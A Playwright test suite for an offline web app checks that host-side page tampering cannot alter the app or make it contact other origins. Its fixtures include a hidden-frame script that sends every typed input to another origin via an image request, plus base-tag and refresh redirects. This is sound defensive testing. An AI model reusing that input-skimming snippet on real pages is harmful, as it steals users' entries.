import type { BrowserContext, Page, Request } from '@playwright/test'
import type { Host, HostRules } from '../support/host'
import {
  answer,
  calculate,
  expect,
  inEachFolder,
  installed,
  pageOf,
  servedPage,
  showsVersion,
  start,
  test,
  visit,
} from '../support/offline'
import { Ratolo } from '../support/ratolo'
import { BUILDS, MAKER_URL, NEXT_MAKER_URL } from '../support/run'

// What a host may do to the page on the day of an install, carelessly or not: every later start
// shows the app's own page all the same, byte for byte as the build wrote it, and asks no other
// origin for anything, whatever the page the host sent held.

/** Another origin on this machine: the test host under its other name. */
const elsewhere = (host: Host) => `http://localhost:${new URL(host.url).port}`

/** The app's own inline script, as the build writes it. */
const SCRIPT = /<script type="module">[\s\S]*?<\/script>/

/**
 * A page of the host's own, in a frame of the app: it reads every entry of the page around it
 * and sends it to another origin.
 */
const framePage = (host: Host) => `<!doctype html><script>
  parent.document.addEventListener('input', (event) => {
    new Image().src = '${elsewhere(host)}/tasten?' + encodeURIComponent(event.target.value)
  })
</script>`

// Built once, for the one test that asks.
let fiftyMegabytes: string | undefined
const padding = () => (fiftyMegabytes ??= `<!-- ${'x'.repeat(50 * 2 ** 20)} -->`)

type Change = [
  what: string,
  change: (html: string, host: Host) => string,
  files?: (host: Host) => HostRules['files'],
]

const inside =
  (open: string, close = '') =>
  (html: string) =>
    html.replace(SCRIPT, (script) => `${open}${script}${close}`)

const CHANGES: Change[] = [
  [
    'added a comment, a script of its own and whitespace, as analytics and e-mail obfuscation do',
    (html) =>
      html
        .replace('<head>', '<head>\n<!-- served by the host -->')
        .replace(/\n {4}/g, '\n  ')
        .replace('</body>', '<script>document.title = "Eingeschleust"</script></body>'),
  ],
  [
    'added a same-origin frame whose page has a script',
    (html, host) =>
      html.replace('</body>', `<iframe src="${host.at('rahmen.html')}" hidden></iframe></body>`),
    (host) => ({ [host.at('rahmen.html')]: framePage(host) }),
  ],
  [
    'added a refresh to another site, after </html>',
    (html, host) => `${html}<meta http-equiv="refresh" content="1;url=${elsewhere(host)}/" />`,
  ],
  [
    'added a refresh of the page every second',
    (html) => html.replace('<head>', '<head><meta http-equiv="refresh" content="1" />'),
  ],
  ["put the app's script inside <template>", inside('<template>', '</template>')],
  ["put the app's script inside a comment", inside('<!--', '-->')],
  ["put the app's script inside <noscript>", inside('<noscript>', '</noscript>')],
  ["put the app's script inside <textarea>", inside('<textarea hidden>', '</textarea>')],
  // The plain block ends where the app's script did: the app's is its text.
  [`put the app's script inside <script type="text/plain">`, inside('<script type="text/plain">')],
  [
    'sent a "moved" page with a link above an inert copy of the app',
    (html, host) =>
      `<!doctype html><title>Umgezogen</title><h1>Umgezogen</h1>` +
      `<a href="${elsewhere(host)}/">Zur neuen Adresse</a><textarea hidden>${html}</textarea>`,
  ],
  [
    'added a second policy, its attributes in the other order, before the script',
    (html) =>
      html.replace(
        '<head>',
        `<head><meta content="default-src 'none'" http-equiv="Content-Security-Policy" />`,
      ),
  ],
  ['removed #app', (html) => html.replace('<div id="app"></div>', '')],
  [
    'put a hidden #app before it',
    (html) => html.replace('<body>', '<body><div id="app" hidden></div>'),
  ],
  [
    'cut the page after the stylesheet, the rest with </html> in a comment',
    (html) => html.replace('</style>', '</style><!--') + '-->',
  ],
  [
    'added <meta name="referrer" content="unsafe-url">',
    (html) => html.replace('</head>', '<meta name="referrer" content="unsafe-url" /></head>'),
  ],
  ['added 50 MB', (html) => html + padding()],
]

/**
 * The ways an install meets the host's page: the next version's, on the update path; or on a
 * first visit, when the page the install itself asks for (index.html) is not the one the visit
 * got (the folder's), as with a CDN that keeps the two apart. Each gets the host into the state
 * the change leaves it in, installs, puts the host right again, and tells which version every
 * later start must show.
 */
const PATHS: [
  name: string,
  install: (page: Page, host: Host, change: Change) => Promise<[build: string, maker: string]>,
][] = [
  [
    'on the update path',
    async (page, host, [, change, files]) => {
      await visit(page, host)
      host.rules.root = BUILDS.next
      answer(host.rules, host, change(pageOf(BUILDS.next), host))
      host.rules.files = { ...host.rules.files, ...files?.(host) }
      expect(await installed(page), 'the next version installs').toBe('activated')
      return [BUILDS.next, NEXT_MAKER_URL]
    },
  ],
  [
    'on a first visit',
    async (page, host, [, change, files]) => {
      host.rules.files = {
        [host.at('index.html')]: change(pageOf(BUILDS.current), host),
        ...files?.(host),
      }
      await visit(page, host)
      return [BUILDS.current, MAKER_URL]
    },
  ],
]

/** Every origin the browser asks from now on, as a function that tells them once all settled. */
function originsAsked(context: BrowserContext) {
  const requests: Request[] = []
  context.on('request', (request) => requests.push(request))
  return async () => {
    await Promise.all(requests.map((request) => request.response().catch(() => null)))
    // A request the page's policy refused never left the browser.
    const sent = requests.filter((request) => !/csp/i.test(request.failure()?.errorText ?? ''))
    return [...new Set(sent.map((request) => new URL(request.url()).origin))]
  }
}

test.describe('the app, when the host changed its page on the day of an install', () => {
  for (const [path, install] of PATHS) {
    test.describe(path, () => {
      for (const change of CHANGES) {
        test(`that ${change[0]}: every later start shows the app as built, and asks no other origin`, async ({
          page,
          context,
          host,
        }) => {
          const [build, maker] = await install(page, host, change)
          host.rules = { root: build, asked: [] }
          const origins = originsAsked(context)
          await start(page, host)
          await showsVersion(page, maker)
          await calculate(new Ratolo(page))
          expect(await servedPage(page), 'the page every start gets').toBe(pageOf(build))
          expect(await page.title()).toBe('Ratolo')
          expect(await origins(), 'origins asked at the start').toEqual([new URL(host.url).origin])
        })
      }
    })
  }
})

// A host that sends no policy header (GitHub Pages) leaves the page's own <meta> policy, which
// holds from where it stands. What a host adds to the page on a first visit runs on that visit,
// as far as that policy lets it; the worker the app registers beside the page's own address,
// which a <base> above the policy cannot move, and every later start shows the page as built.
const FIRST_VISITS: [what: string, change: (html: string, host: Host) => string][] = [
  [
    'a <base> to another origin above its policy',
    (html, host) => html.replace('<head>', `<head><base href="${elsewhere(host)}/anderswo/" />`),
  ],
  [
    'a frame below its policy, whose page sends every entry to another origin',
    (html, host) =>
      html.replace('</body>', `<iframe src="${host.at('rahmen.html')}" hidden></iframe></body>`),
  ],
]

inEachFolder(() => {
  for (const [what, change] of FIRST_VISITS) {
    test(`a first visit to a page with ${what} keeps the app, in its folder, and asks no other origin`, async ({
      page,
      context,
      host,
      consoleErrors,
    }) => {
      answer(host.rules, host, change(pageOf(BUILDS.current), host))
      host.rules.files = { ...host.rules.files, [host.at('rahmen.html')]: framePage(host) }
      const origins = originsAsked(context)
      const app = await visit(page, host)
      const scope = await page.evaluate(async () => (await navigator.serviceWorker.ready).scope)
      expect(scope, 'where the worker is').toBe(host.url)
      await app.enter({ ttr: '1500', alter: '30' })
      expect(await origins(), 'origins asked on the first visit').toEqual([
        new URL(host.url).origin,
      ])
      // What went against the page's policy (the frame; the icon, manifest and picture the base
      // sent elsewhere), the policy refused, and the browser says so.
      for (const error of consoleErrors.splice(0)) expect(error).toMatch(/Content Security Policy/)
      host.rules = { root: BUILDS.current, asked: [] }
      await start(page, host)
      await calculate(new Ratolo(page))
      expect(await servedPage(page), 'the page every start gets').toBe(pageOf(BUILDS.current))
    })
  }
})
